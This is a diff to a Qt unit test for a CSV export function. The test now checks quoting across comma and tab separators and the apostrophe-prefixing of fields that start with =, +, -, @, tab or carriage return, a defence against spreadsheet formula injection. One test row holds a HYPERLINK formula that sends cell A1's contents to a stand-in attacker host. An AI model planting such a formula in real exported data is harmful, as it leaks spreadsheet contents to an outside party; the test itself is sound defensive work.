@@ -83,22 +83,37 @@ private Q_SLOTS:
         delete mWindow;
     }
 
-    void csvQuotesOnlyFieldsWithComma_data()
+    void csvFieldsStayOneCellOfText_data()
     {
         QTest::addColumn<QString>("field");
+        QTest::addColumn<QChar>("separator");
         QTest::addColumn<QString>("csv");
-        QTest::newRow("plain") << "a.b" << "a.b";
-        QTest::newRow("comma") << "a,b" << "\"a,b\"";
-        QTest::newRow("quote") << "say \"hi\"" << "say \"\"hi\"\"";
-        QTest::newRow("quote and comma") << "\"a\",b" << "\"\"\"a\"\",b\"";
-        QTest::newRow("tab and line break") << "a\tb\nc" << "a\tb\nc";
-        QTest::newRow("empty") << "" << "";
+        QTest::newRow("plain") << "a.b" << QChar(',') << "a.b";
+        QTest::newRow("empty") << "" << QChar(',') << "";
+        QTest::newRow("comma") << "a,b" << QChar(',') << "\"a,b\"";
+        QTest::newRow("comma between tabs") << "a,b" << QChar('\t') << "\"a,b\"";
+        QTest::newRow("tab between tabs") << "a\tb" << QChar('\t') << "\"a\tb\"";
+        QTest::newRow("tab between commas") << "a\tb" << QChar(',') << "a\tb";
+        QTest::newRow("quote") << "say \"hi\"" << QChar(',') << "\"say \"\"hi\"\"\"";
+        QTest::newRow("quote and comma") << "\"a\",b" << QChar(',') << "\"\"\"a\"\",b\"";
+        QTest::newRow("line feed") << "a\nb" << QChar(',') << "\"a\nb\"";
+        QTest::newRow("carriage return") << "a\rb" << QChar('\t') << "\"a\rb\"";
+        QTest::newRow("formula") << "=HYPERLINK(\"http://attacker.invalid/?x=\"&A1,\"details\")" << QChar(',')
+                                 << "\"'=HYPERLINK(\"\"http://attacker.invalid/?x=\"\"&A1,\"\"details\"\")\"";
+        QTest::newRow("plus") << "+1" << QChar(',') << "'+1";
+        QTest::newRow("minus") << "-1+2" << QChar(',') << "'-1+2";
+        QTest::newRow("at") << "@SUM(A1)" << QChar(',') << "'@SUM(A1)";
+        QTest::newRow("leading tab") << "\t=1" << QChar(',') << "'\t=1";
+        QTest::newRow("leading tab between tabs") << "\t=1" << QChar('\t') << "\"'\t=1\"";
+        QTest::newRow("leading carriage return") << "\r=1" << QChar(',') << "\"'\r=1\"";
+        QTest::newRow("sign inside") << "a=b-c" << QChar(',') << "a=b-c";
     }
-    void csvQuotesOnlyFieldsWithComma()
+    void csvFieldsStayOneCellOfText()
     {
         QFETCH(QString, field);
+        QFETCH(QChar, separator);
         QFETCH(QString, csv);
-        QCOMPARE(cxReport::mxCsvField(field), csv);
+        QCOMPARE(cxReport::mxCsvField(field, separator), csv);
     }
 
     // The panes write the icon as ":r/img", the whois pages as ":/r/img": reports drop both.
